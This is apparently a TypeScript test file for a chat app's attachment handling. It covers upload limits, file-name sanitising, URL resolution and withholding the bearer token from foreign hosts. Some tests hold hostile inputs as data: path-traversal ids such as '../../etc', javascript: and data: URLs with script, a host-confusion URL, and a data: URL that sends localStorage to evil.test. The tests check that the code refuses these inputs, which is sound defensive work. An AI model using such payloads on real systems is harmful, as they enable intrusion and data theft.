/*
 * Checks the path of attachments both ways: picking and uploading, then naming, addressing and
 * opening them. The fake platform is loaded with the next pick and records alerts, downloads,
 * shares and opened files, while a small fake client records uploads. The tests compare those
 * records as well as the returned values, so they also show what must not happen, such as an
 * upload after a refusal. All of this shared state is renewed before each test.
 */
import { beforeEach, describe, expect, it, vi } from "vitest";
import type { ChatAttachment } from "@norvix-bot/core";
import { createFakePlatform, type FakePlatform } from "../platform/fake";
import type { LocalFile } from "../platform";
import { createFiles as createWebFiles } from "../platform/files.web";
import {
  OBJECT_URL_LIFETIME_MS,
  attachmentAddress,
  attachmentCacheName,
  attachmentLocalName,
  openAttachment,
  pickAndUpload,
} from "./attachments";

/**
 * A null size means unknown, which is not the same as 0. The address gets "noname" for an empty
 * name, while the name itself stays empty so that the fallback name can be tested.
 */
const file = (name: string, size: number | null, type = "image/png"): LocalFile => ({
  kind: "uri",
  uri: `file:///picked/${name || "noname"}`,
  name,
  type,
  size,
});

let platform: FakePlatform;
let uploads: { botId: string; file: unknown }[];
/**
 * Counts uploads from 1, so 2 makes the second one fail; null lets all of them through.
 */
let failAt: number | null;
// What the client raises for a failed upload: the status and the start of the body.
let failure: Error;
/**
 * The cast to never lets this one-method object pass as the full client.
 */
const api = {
  async uploadAttachment(botId: string, f: unknown) {
    // Recorded before the failure is thrown, so a failed attempt counts as well and failAt can be
    // compared with the length.
    uploads.push({ botId, file: f });
    if (failAt !== null && uploads.length === failAt) throw failure;
    const name = (f as { name: string }).name;
    return { attachment: { id: `att-${uploads.length}`, name, kind: "image", sizeLabel: "1 KB" } };
  },
} as never;

beforeEach(() => {
  platform = createFakePlatform();
  uploads = [];
  failAt = null;
  // Carries the status both in the text and as a property, with a JSON body that has no message
  // for the reader.
  failure = Object.assign(new Error('upload 500: {"error":"upload_failed"}'), { status: 500 });
});

/**
 * A function rather than a constant, because platform is replaced before each test and has to be
 * read at the time of the call.
 */
const deps = (over: { zh?: boolean } = {}) => ({ api, botId: "ea", platform, zh: false, ...over });
const titles = () => platform.fake.alerts.map((a) => [a.title, a.message]);

describe("pickAndUpload", () => {
  it("with 6 pending and 4 photos picked, uploads two and refuses the third by the 8-file limit", async () => {
    // The first two make 7 and 8 files, and the third would be the ninth. The pick ends there:
    // d.png gets neither an upload nor an alert of its own.
    platform.fake.nextImages = [file("a.png", 10), file("b.png", 10), file("c.png", 10), file("d.png", 10)];
    const added = await pickAndUpload("images", 6, deps());
    expect(added?.map((a) => a.name)).toEqual(["a.png", "b.png"]);
    expect(uploads).toHaveLength(2);
    expect(titles()).toEqual([["Not uploaded", '"c.png" exceeds the 8-file limit and was not uploaded.']]);
    expect(platform.fake.imagePicks).toEqual([{ multiple: true, quality: 0.85 }]);
  });

  // The limit is 12 × 1024 × 1024 = 12,582,912 bytes, so 12,582,913 is the smallest size that is
  // too big.
  it.each([
    ["an empty file", 0, '"x.bin" is empty and was not uploaded.'],
    ["a file one byte over 12 MiB", 12_582_913, '"x.bin" is over 12MB and was not uploaded.'],
  ])("refuses %s without an upload", async (_name, size, message) => {
    platform.fake.nextDocuments = [file("x.bin", size, "")];
    expect(await pickAndUpload("files", 0, deps())).toEqual([]);
    expect(uploads).toHaveLength(0);
    expect(titles()).toEqual([["Not uploaded", message]]);
  });

  // An unknown size cannot be measured against the limit and must not be taken for an empty file,
  // so it goes through. An empty type is sent as undefined, not as an empty text.
  it("accepts exactly 12 MiB and a file of unknown size; a file without type goes without one", async () => {
    platform.fake.nextDocuments = [file("big.bin", 12_582_912, ""), file("what.bin", null, "")];
    expect(await pickAndUpload("files", 0, deps())).toHaveLength(2);
    expect(uploads.map((u) => u.file)).toEqual([
      { uri: "file:///picked/big.bin", name: "big.bin", type: undefined },
      { uri: "file:///picked/what.bin", name: "what.bin", type: undefined },
    ]);
  });

  it("names a photo without a file name after the time, as a JPEG", async () => {
    // The stopped clock makes the time in the file name exact.
    vi.spyOn(Date, "now").mockReturnValue(1700000000000);
    platform.fake.nextImages = [file("", 5, "")];
    await pickAndUpload("images", 0, deps());
    expect(uploads[0].file).toEqual({
      uri: "file:///picked/noname",
      name: "photo-1700000000000.jpg",
      type: "image/jpeg",
    });
    vi.restoreAllMocks();
  });

  // The first photo is already uploaded when the second fails, yet the result is null rather than
  // a list with one entry. Null marks a failure, while a refused or cancelled pick gives an empty
  // list.
  it("adds nothing of the pick when one upload fails, and says why", async () => {
    failAt = 2;
    platform.fake.nextImages = [file("a.png", 10), file("b.png", 10), file("c.png", 10)];
    expect(await pickAndUpload("images", 0, deps())).toBeNull();
    expect(titles()).toEqual([["Upload failed", "Upload failed (500)"]]);
  });

  it.each([
    ["the service's message", 'upload 413: {"message":"Too big.","messageZh":"太大了。"}', false, "Too big."],
    ["its Chinese message in Chinese", 'upload 413: {"message":"Too big.","messageZh":"太大了。"}', true, "太大了。"],
    ["the status when the body says nothing", "upload 502: <html>bad gateway</html>", true, "上传失败（502）"],
  ])("a failed upload shows %s, never the body", async (_name, message, zh, want) => {
    failAt = 1;
    // Cuts the status out of the message: in "upload 413: ..." the characters 7 to 9 are "413".
    failure = Object.assign(new Error(message), { status: Number(message.slice(7, 10)) });
    platform.fake.nextImages = [file("a.png", 10)];
    await pickAndUpload("images", 0, deps({ zh }));
    expect(platform.fake.alerts.at(-1)?.message).toBe(want);
  });

  it("stops with the settings hint when photos are refused", async () => {
    platform.fake.photoAccess = false;
    // A photo is ready to be picked, so the empty result can only come from the refused access.
    platform.fake.nextImages = [file("a.png", 10)];
    expect(await pickAndUpload("images", 0, deps())).toEqual([]);
    expect(titles()).toEqual([["Photos unavailable", "Allow Norvix Bot to access photos in Settings."]]);
    expect(platform.fake.imagePicks).toHaveLength(0);
  });

  it("treats a cancelled pick as nothing", async () => {
    // Null is a pick the user gave up, and it must raise no alert.
    platform.fake.nextDocuments = null;
    expect(await pickAndUpload("files", 0, deps())).toEqual([]);
    expect(platform.fake.alerts).toHaveLength(0);
  });

  it("sends a browser file under the checked name", async () => {
    // A browser pick may lack both name and type; both get the photo defaults, and the bytes are
    // sent as a File so that the name travels with them.
    platform.fake.nextImages = [{ kind: "blob", blob: new Blob(["x"], { type: "" }), name: "", type: "", size: 1 }];
    await pickAndUpload("images", 0, deps());
    const sent = uploads[0].file as File;
    expect(sent).toBeInstanceOf(File);
    // The clock runs here, so only the shape of the name is checked.
    expect(sent.name).toMatch(/^photo-\d+\.jpg$/);
    expect(sent.type).toBe("image/jpeg");
  });
});

describe("local names of attachments", () => {
  // Each unsuitable character becomes one underscore, and the emoji counts as one although it
  // takes two units in a JavaScript string. The long name is cut to 96 letters plus ".txt", 100
  // characters in all, so the extension survives.
  it.each([
    ["my report/v2.pdf", "my_report_v2.pdf"],
    ["?!*", "___"],
    ["", "deliverable.md"],
    ["报告 😀.md", "报告__.md"],
    ["a".repeat(120) + ".txt", "a".repeat(96) + ".txt"],
  ])("%j is saved as %j", (name, expected) => {
    expect(attachmentLocalName(name)).toBe(expected);
  });

  // The dots may stay, because without slashes the whole result is a single file name: "../../etc"
  // turns into ".._.._etc". An empty id is replaced by "attachment".
  it("cleans the id too, so no folder step can leave the cache", () => {
    expect(attachmentCacheName({ id: "../../etc", name: "../passwd" })).toBe(".._.._etc-.._passwd");
    expect(attachmentCacheName({ id: "att-1", name: "a b.png" })).toBe("att-1-a_b.png");
    expect(attachmentCacheName({ id: "", name: "x" })).toBe("attachment-x");
  });
});

describe("attachmentAddress", () => {
  // A path from the service is put after the whole base, so "/base" is kept although the path
  // starts with a slash. A slash inside an id is encoded and cannot add a path step.
  it.each([
    [{ id: "att-1" }, "http://api.test/base/v1/files/att-1"],
    [{ id: "a/b" }, "http://api.test/base/v1/files/a%2Fb"],
    [{ id: "x", url: "/v1/files/x?dl=1" }, "http://api.test/base/v1/files/x?dl=1"],
    [{ id: "x", url: "https://cdn.test/x.pdf" }, "https://cdn.test/x.pdf"],
  ])("resolves %j against the client's base", (attachment, expected) => {
    expect(attachmentAddress(attachment, "http://api.test/base")).toBe(expected);
  });

  // In the last address the text before the @ is user information, so the real host is evil.test.
  it.each([
    "data:text/html,<script>alert(1)</script>",
    "blob:http://api.test/5f0c",
    "javascript:alert(1)",
    "https://api.test@evil.test/x",
  ])("gives no address for %j, which the service never serves", (url) => {
    expect(attachmentAddress({ id: "x", url }, "http://api.test/base")).toBeNull();
  });

  // Encoding leaves dots as they are, so these two ids need a check of their own. They throw,
  // while an unusable url gives null.
  it.each([".", ".."])("refuses the id %j, which would step out of the files", (id) => {
    expect(() => attachmentAddress({ id }, "http://api.test/base")).toThrow(
      "This id cannot be part of a service address.",
    );
  });
});

describe("openAttachment", () => {
  // Has no url, so its address is built from the id unless a test adds one.
  const att: ChatAttachment = {
    id: "att-9",
    name: "plan v1.pdf",
    mime: "application/pdf",
    kind: "pdf",
    sizeLabel: "1 KB",
  };
  const signedIn = { baseUrl: "http://api.test", token: "tok" };

  it("downloads with the token into the cache and shares the file", async () => {
    await openAttachment(att, { api: signedIn, platform, zh: false });
    expect(platform.fake.downloads).toEqual([
      {
        url: "http://api.test/v1/files/att-9",
        headers: { Authorization: "Bearer tok" },
        fileName: "att-9-plan_v1.pdf",
      },
    ]);
    // The share dialog shows the name as it was given; only the cached file carries the cleaned
    // one.
    expect(platform.fake.sharedFiles[0].options).toEqual({ mimeType: "application/pdf", dialogTitle: "plan v1.pdf" });
  });

  it("sends no token to another host, and opens the file when sharing is missing", async () => {
    platform.fake.fileSharingAvailable = false;
    // The file is still fetched from the other host, but without the Authorization header.
    await openAttachment({ ...att, url: "https://cdn.test/plan.pdf" }, { api: signedIn, platform, zh: false });
    expect(platform.fake.downloads[0].headers).toEqual({});
    expect(platform.fake.openedFiles).toEqual(["file:///cache/att-9-plan_v1.pdf"]);
  });

  it.each([
    ["a look-alike host", "http://api.test.evil/x"],
    ["steps out of the base", "http://api.test/api/norvix-bot/../../share/x"],
    ["a path that steps out of the base", "../../share/x"],
  ])("sends no token to %s", async (_, url) => {
    // Hides the upload client of the same name above. With this base, the look-alike host begins
    // with the same text as the real one, and both stepping paths end at /share/x, on the right
    // host but outside the base. Comparing the start of the raw text would let the token through.
    const api = { baseUrl: "http://api.test/api/norvix-bot", token: "tok" };
    await openAttachment({ ...att, url }, { api, platform, zh: false });
    expect(platform.fake.downloads[0].headers).toEqual({});
  });

  it("fails for a data: address, downloading nothing", async () => {
    const url = "data:text/html,<script>fetch('https://evil.test/?'+localStorage.length)</script>";
    // The null from attachmentAddress has to become an error here, so the caller learns that
    // nothing was opened.
    await expect(openAttachment({ ...att, url }, { api: signedIn, platform, zh: false })).rejects.toThrow(
      "This address is not a web link and was not opened",
    );
    expect(platform.fake.downloads).toEqual([]);
  });

  it("fails for an id that is a path step, downloading nothing", async () => {
    await expect(openAttachment({ ...att, id: ".." }, { api: signedIn, platform, zh: false })).rejects.toThrow();
    expect(platform.fake.downloads).toEqual([]);
  });

  // The first case keeps status 200, so the missing token alone makes it fail.
  it.each([
    ["without a token", { baseUrl: "http://api.test", token: null }, 200, "Sign in to download"],
    ["on a 404", signedIn, 404, "Download failed (404)"],
  ])("fails %s", async (_name, client, status, message) => {
    platform.fake.downloadStatus = status;
    await expect(openAttachment(att, { api: client, platform, zh: false })).rejects.toThrow(message);
  });

  it("on the web, fetches with the token into the page and saves the file as plain bytes by an object address it lets go later", async () => {
    const fetched: { url: string; headers: unknown }[] = [];
    // The answer is typed as a PDF, so the later check for application/octet-stream shows that the
    // type was replaced and not just missing.
    vi.stubGlobal(
      "fetch",
      vi.fn(async (url: string, init: RequestInit) => {
        fetched.push({ url, headers: init.headers });
        return new Response("%PDF", { status: 200, headers: { "Content-Type": "application/pdf" } });
      }),
    );
    const created = vi.fn((_blob: Blob) => "blob:page/1");
    const revoked = vi.fn();
    // The originals are kept because URL is changed in place, which unstubAllGlobals does not
    // undo.
    const { createObjectURL, revokeObjectURL } = URL;
    Object.assign(URL, { createObjectURL: created, revokeObjectURL: revoked });
    // Must come before the file is opened, so that the delayed release is set on the fake clock.
    vi.useFakeTimers();
    try {
      // Only the file part becomes the real web one; opening is still recorded by the fake
      // platform.
      platform.files = createWebFiles();
      platform.fake.fileSharingAvailable = false;
      await openAttachment(att, { api: signedIn, platform, zh: false });
      expect(fetched).toEqual([{ url: "http://api.test/v1/files/att-9", headers: { Authorization: "Bearer tok" } }]);
      expect(await created.mock.calls[0][0].text()).toBe("%PDF");
      expect(created.mock.calls[0][0].type).toBe("application/octet-stream");
      expect(platform.fake.openedFiles).toEqual(["blob:page/1"]);
      // The address has to work for a while after opening, since releasing it at once could cut
      // off the save. It goes only when the full lifetime has passed.
      expect(revoked).not.toHaveBeenCalled();
      vi.advanceTimersByTime(OBJECT_URL_LIFETIME_MS);
      expect(revoked).toHaveBeenCalledWith("blob:page/1");
    } finally {
      vi.useRealTimers();
      vi.unstubAllGlobals();
      Object.assign(URL, { createObjectURL, revokeObjectURL });
    }
  });
});
